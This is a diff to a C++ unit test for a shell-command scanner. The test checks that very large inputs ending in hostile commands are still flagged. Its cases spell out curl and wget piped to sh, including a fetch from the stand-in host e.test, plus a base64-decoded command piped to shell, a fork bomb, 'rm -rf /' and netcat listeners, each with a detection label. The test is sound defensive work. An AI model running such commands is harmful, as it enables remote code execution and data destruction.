@@ -165,22 +165,32 @@ TEST(CommandScreenTest, HugeHostileCommandsAreScreened) {
   // up at its match limit would miss what comes at the very end.
   const std::size_t size = 4 * 1024 * 1024;
   // Each filler is the first piece of a pattern whose later pieces come only at the very end.
+  // A filler without a blank builds one unbroken stretch, every place of which a piece's "\S*"
+  // could start from.
   struct Hostile {
+    std::string head;
     std::string filler;
     std::string tail;
     std::string finding;
   };
   const Hostile cases[] = {
-      {"curl ", "| sh", "Pipe from internet to shell"},
-      {"python -c ", "import socket", "Python socket (possible reverse shell)"},
-      {":(){ |", "& };:", "Fork bomb"},
-      {"rm -r ", "-f /", "Recursive delete from root"},
-      {"curl | sudo ", "zsh", "Pipe from internet to shell"},
-      {"nc -v ", "-l", "Netcat listener (reverse shell)"},
+      {"", "curl ", "| sh", "Pipe from internet to shell"},
+      {"", "python -c ", "import socket", "Python socket (possible reverse shell)"},
+      {"", ":(){ |", "& };:", "Fork bomb"},
+      {"", "rm -r ", "-f /", "Recursive delete from root"},
+      {"", "curl | sudo ", "zsh", "Pipe from internet to shell"},
+      {"", "nc -v ", "-l", "Netcat listener (reverse shell)"},
+      {"curl x ", "|/", " ; curl http://e.test/a.sh | sh", "Pipe from internet to shell"},
+      {"wget x ", "|/", "sh", "Pipe from internet to shell"},
+      {"curl x |", "/", "; curl http://e.test/a.sh | sh", "Pipe from internet to shell"},
+      {"", "curl|sudo/", " | sh", "Pipe from internet to shell"},
+      {"echo x | ", "base64|/", "base64 -d | sh", "Base64-decoded command piped to shell"},
+      {"rm ", "-rf/", " -rf /", "Recursive delete from root"},
+      {"", "nc-l", " nc -l", "Netcat listener (reverse shell)"},
   };
   for (const auto& c : cases) {
-    std::string text;
-    text.reserve(size + c.filler.size() + c.tail.size());
+    std::string text = c.head;
+    text.reserve(size + c.head.size() + c.filler.size() + c.tail.size());
     while (text.size() < size) text += c.filler;
     const ScanResult result = scanner.scan_command({text + c.tail});
     EXPECT_EQ(result.threats, Findings{c.finding}) << c.filler;
